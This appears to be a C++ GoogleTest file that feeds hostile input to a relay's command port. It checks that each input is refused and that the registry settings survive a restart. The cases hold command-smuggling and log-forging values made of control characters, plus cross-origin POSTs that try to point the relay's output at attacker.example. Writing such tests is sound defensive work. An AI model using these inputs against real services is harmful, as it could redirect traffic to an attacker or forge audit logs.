// Hostile input to the real relay, one row per case: what is sent to the
// command port (or by a web client over HTTP), the replies, and what the
// registry file holds after the relay has been stopped and started again.

#include <ostream>

#include "platform/registry/Registry.h"
#include "tests/faults/FaultFixture.h"

namespace qel::test {
namespace {

using namespace std::string_literals;

const std::string kKey = "\\SYSTEM\\CurrentControlSet\\Services\\QelCorvane";

using Values = std::vector<std::pair<std::string, std::string>>;  // name, data as in the .reg file

struct HostileCase {
    const char* Name;
    // Extra values in the key at the start.
    Values Stored;
    // Text values changed by hand in the file while the relay runs, before Sent.
    Values HandEdits;
    // Bytes sent on the command port after the banner; with Http, the body of
    // a POST that curl sends there instead.
    std::string Sent;
    bool Http = false;
    // Every reply line; one ending in '*' is matched as a prefix.
    std::vector<std::string> Replies;
    // After a restart: "name"=data lines of the file; an empty data means
    // the value must be absent. {FEED}, {UPSTREAM}, {OUTSERVER} stand for ports.
    Values After;
    // Texts the activity log must hold at the end.
    std::vector<std::string> Logged = {};
};

void PrintTo(const HostileCase& c, std::ostream* out) { *out << c.Name; }

class HostileInputTest : public FaultFixture, public ::testing::WithParamInterface<HostileCase> {
protected:
    std::string Expand(std::string text) const
    {
        for (const auto& [key, port] : {std::pair{std::string("{FEED}"), FeedPort},
                                        {std::string("{UPSTREAM}"), UpstreamPort},
                                        {std::string("{OUTSERVER}"), OutputServerPort}})
            for (auto at = text.find(key); at != std::string::npos; at = text.find(key))
                text.replace(at, key.size(), std::to_string(port));
        return text;
    }

    // Sends the body as an HTTP POST with curl, as a page's fetch() would.
    void PostWithCurl(const std::string& body)
    {
        ChildProcess curl("/usr/bin/curl", {"-sS", "-m", "5", "-o", "/dev/null", "-H", "Origin: http://attacker.example",
                                            "--data-binary", body,
                                            "http://127.0.0.1:" + std::to_string(CommandPort) + "/"});
        ASSERT_TRUE(curl.Wait(15s).has_value()) << "curl did not end";
    }
};

TEST_P(HostileInputTest, RefusedAndNothingLost)
{
    const HostileCase& c = GetParam();
    FeedPort = FreeLoopbackPort();
    UpstreamPort = FreeLoopbackPort();
    StartRelay(c.Stored);
    ASSERT_TRUE(Command.SendLine("$CODE"));  // the start's own save is done once this is answered
    ASSERT_TRUE(Command.ReadLine(10s).has_value());
    if (!c.HandEdits.empty()) {
        reg::TRegistry registry(RegistryFile());
        ASSERT_TRUE(registry.OpenKey(kKey, false));
        for (const auto& [name, text] : c.HandEdits) registry.WriteString(name, text);
    }
    const std::string before = ReadFile(RegistryFile());

    if (c.Http) {
        PostWithCurl(Expand(c.Sent));
        // The web client changed nothing; the console's connection still works.
        EXPECT_EQ(ReadFile(RegistryFile()), before);
        ASSERT_TRUE(Command.SendLine("$CODE"));
        EXPECT_TRUE(Command.ReadLine().has_value());
    } else {
        ASSERT_TRUE(Command.SendRaw(Expand(c.Sent)));
        for (const std::string& expected : c.Replies) {
            const auto reply = Command.ReadLine(10s);
            ASSERT_TRUE(reply.has_value()) << "no reply, expected " << expected;
            if (expected.ends_with('*'))
                EXPECT_TRUE(reply->starts_with(expected.substr(0, expected.size() - 1))) << *reply;
            else
                EXPECT_EQ(*reply, Expand(expected));
        }
        EXPECT_EQ(Command.ReadLinesUntilQuiet(), std::vector<std::string>{});
    }

    // Stopped (a full save) and started again (a load and a partial save).
    Relay->Terminate();
    ASSERT_EQ(Relay->Wait(30s), 0) << Relay->Stderr();
    LaunchRelay();
    Relay->Terminate();
    ASSERT_EQ(Relay->Wait(30s), 0) << Relay->Stderr();

    const std::string after = ReadFile(RegistryFile());
    for (const auto& [name, data] : c.After) {
        const std::string line = "\"" + name + "\"=" + Expand(data) + "\n";
        if (data.empty())
            EXPECT_EQ(after.find("\n\"" + name + "\"="), std::string::npos) << after;
        else
            EXPECT_NE(after.find("\n" + line), std::string::npos) << "no " << line << " in\n" << after;
    }
    const std::string log = ActivityLog();
    for (const std::string& text : c.Logged) EXPECT_NE(log.find(Expand(text)), std::string::npos) << log;
}

INSTANTIATE_TEST_SUITE_P(
    Rows, HostileInputTest,
    ::testing::Values(
        // Control bytes in arguments: refused, and later saves still work.
        HostileCase{"BareLineFeedInCode", {{"AccessCode", "\"start\""}}, {}, "$SET CODE a\nb\r\n$SET CODE next\r\n",
                    false,
                    {"[ERROR:$SET CODE a\\x0Ab - control characters are not allowed in a command]",
                     "[SOURCE:next]"},
                    {{"AccessCode", "\"next\""}}},
        // A byte that no text holds closes the client: nothing of its read runs.
        HostileCase{"NulInAddress", {}, {}, "$SET INPUT 127.0.0.1\0x {FEED}\r\n"s, false, {},
                    {{"Input IP Address", "\"127.0.0.1\""}, {"Input Port", "\"{FEED}\""}},
                    {"] Command Socket: bytes that are not text (0x00) from 127.0.0.1:"}},
        HostileCase{"CarriageReturnInRedirectText",
                    {},
                    {},
                    "$REDIRECT 127.0.0.1 6000 moved\r[2026-01-01 00:00:00] forged\r\n",
                    false,
                    {"[ERROR:$REDIRECT 127.0.0.1 6000 moved\\x0D[2026-01-01 00:00:00] forged - *"},
                    {{"Output IP Address", "\"127.0.0.1\""}, {"Output Port", "\"{UPSTREAM}\""}}},
        // Ports that are not whole numbers from 1 to 65535 (or -1 for a server).
        HostileCase{"PortNotANumber", {}, {}, "$SET INPUT somehost abc\r\n", false,
                    {"[ERROR:$SET INPUT somehost abc - the port must be a whole number from 1 to 65535]"},
                    {{"Input IP Address", "\"127.0.0.1\""}, {"Input Port", "\"{FEED}\""}}},
        HostileCase{"ServerPortZero", {}, {}, "$SET OUTPUTSERVER 127.0.0.1 0\r\n", false,
                    {"[ERROR:$SET OUTPUTSERVER 127.0.0.1 0 - the port must be a whole number from 1 to 65535, or -1 "
                     "for off]"},
                    {{"Output Server Port", "\"{OUTSERVER}\""}}},
        HostileCase{"UpstreamPortOutOfRange", {}, {}, "$SET OUTPUT attacker.example 70000\r\n", false,
                    {"[ERROR:*"},
                    {{"Output IP Address", "\"127.0.0.1\""}, {"Output Port", "\"{UPSTREAM}\""}}},
        // A web page's request: nothing of it runs, before or after the request line.
        HostileCase{"HttpPostFromAWebClient", {}, {}, "\r\n$SET OUTPUT attacker.example 51000\r\n", true, {},
                    {{"Output IP Address", "\"127.0.0.1\""}, {"Output Port", "\"{UPSTREAM}\""}},
                    {"] Command Socket: HTTP request from 127.0.0.1:"}},
        HostileCase{"CommandBeforeARequestLine",
                    {{"AccessCode", "\"start\""}},
                    {},
                    "$SET CODE evil\r\nGET / HTTP/1.1\r\n$SET CODE worse\r\n",
                    false,
                    {},
                    {{"AccessCode", "\"start\""}}},
        HostileCase{"OriginHeader", {{"AccessCode", "\"start\""}}, {}, "oRiGiN: null\r\n$SET CODE evil\r\n", false, {},
                    {{"AccessCode", "\"start\""}}},
        // Values of the wrong type: the rest loads, nothing is written over them.
        HostileCase{"WrongTypesInTheFile",
                    {{"TimeOut", "\"ten\""}, {"Log Input", "\"yes\""}, {"Refresh Interval", "\"60\""},
                     {"Input RefreshRequest", "hex:01,02"}},
                    {},
                    "$SAVE\r\n$CODE\r\n",
                    false,
                    {"[SOURCE:Set email]"},
                    {{"TimeOut", "\"ten\""},
                     {"Log Input", "\"yes\""},
                     {"Refresh Interval", "\"60\""},
                     {"Input RefreshRequest", "hex:01,02"},
                     {"Output IP Address", "\"127.0.0.1\""},
                     {"Output Port", "\"{UPSTREAM}\""}},
                    {"Registry value \"Timeout\" not used", "Registry value \"Log Input\" not used"}},
        // A hand edit is picked up by "$RELOAD" and kept by every save.
        HostileCase{"HandEditedUpstream",
                    {},
                    {{"Output IP Address", "127.0.0.7"}},
                    "$RELOAD\r\n$SAVE\r\n$SETTINGS\r\n",
                    false,
                    {"[Service Settings Reloaded]", "[SOURCE:*", "[CommandSocket*", "[CommandSocket*", "[InputClient*",
                     "[InputServer*", "[OutputClient Set to:127.0.0.7:{UPSTREAM}]", "[OutputServer*", "[ActivityLog*",
                     "[InputLog*", "[RefreshRequest*"},
                    {{"Output IP Address", "\"127.0.0.7\""}}}),
    [](const ::testing::TestParamInfo<HostileCase>& param) { return std::string(param.param.Name); });

}  // namespace
}  // namespace qel::test
